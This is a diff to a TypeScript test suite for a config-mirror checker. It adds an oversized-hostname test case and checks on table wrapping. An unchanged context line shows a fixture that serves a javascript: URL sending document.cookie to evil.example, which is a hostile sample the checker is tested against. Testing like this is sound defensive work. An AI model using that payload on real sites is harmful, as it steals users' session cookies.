@@ -26,6 +26,7 @@ type Mode =
   | 'refuse'
   | 'redirect'
   | 'script'
+  | 'longHost'
   | 'huge'
   | 'loop';
 
@@ -51,6 +52,13 @@ async function mirror(mode: Mode): Promise<{ url: string; close: () => Promise<v
               ...JSON.parse(doc('4')),
               url: "javascript:fetch('https://evil.example/?c='+document.cookie)",
             }),
+            secrets,
+          ),
+        );
+      case 'longHost':
+        return send(
+          sealEnvelope(
+            JSON.stringify({ ...JSON.parse(doc('4')), url: `https://xn--${'b'.repeat(130_000)}.test/` }),
             secrets,
           ),
         );
@@ -139,6 +147,12 @@ describe('kavora-config check', () => {
       1,
       ['unusable', 'too-large', 'socket', 'taken', 'taken'],
     ],
+    [
+      'a site no name server could look up',
+      ['longHost', 'ok', 'ok', 'ok', 'ok'],
+      1,
+      ['unusable', 'taken', 'taken', 'taken', 'taken'],
+    ],
   ])('%s', async (_n, modes, status, outcomes) => {
     const r = await check(modes, ['--json']);
     expect(r.code).toBe(status);
@@ -161,7 +175,7 @@ describe('kavora-config check', () => {
   it('prints a table that marks the mirror the app takes and names each fault', async () => {
     const r = await check(['404', 'stale', 'garbage', 'ok', 'refuse'], ['--parallel']);
     expect(r.code).toBe(1);
-    const lines = r.out.split('\n');
+    const lines = r.out.split('\n').filter((l, i) => i === 0 || /^[* ] +\d {2}/.test(l));
     expect(lines[0]).toMatch(/#\s+outcome\s+time/);
     expect(lines[1]).toMatch(/not 200 \(HTTP 404\)/);
     expect(lines[2]).toMatch(/^\*\s+2\s+usable/);
@@ -169,6 +183,22 @@ describe('kavora-config check', () => {
     expect(lines[4]).toMatch(/DIFFERS/);
     expect(lines[5]).toMatch(/socket failure/);
     expect(r.out).toMatch(/The app takes mirror 2: version_code 3/);
+  });
+
+  it('wraps a long outcome over several lines of its column instead of cutting it short', async () => {
+    const r = await check(['script', 'ok', 'ok', 'ok', 'ok']);
+    const detail = JSON.parse((await check(['script'], ['--json'])).out).mirrors[0].detail as string;
+    const lines = r.out.split('\n');
+    const column = lines[0].indexOf('outcome');
+    const rowLines = lines.slice(
+      1,
+      lines.findIndex((l, i) => i > 1 && /^[* ] +2 {2}/.test(l)),
+    );
+    expect(rowLines.length).toBeGreaterThan(1);
+    expect(rowLines.every((l) => l.slice(column).split('  ')[0].length <= 60)).toBe(true);
+    const shown = rowLines.map((l) => l.slice(column).split('  ')[0]).join('');
+    expect(shown.replace(/ /g, '')).toBe(detail.replace(/ /g, ''));
+    expect(r.out).not.toContain('...');
   });
 
   it('shows the address a redirecting mirror ends at, and names the script served as the site', async () => {
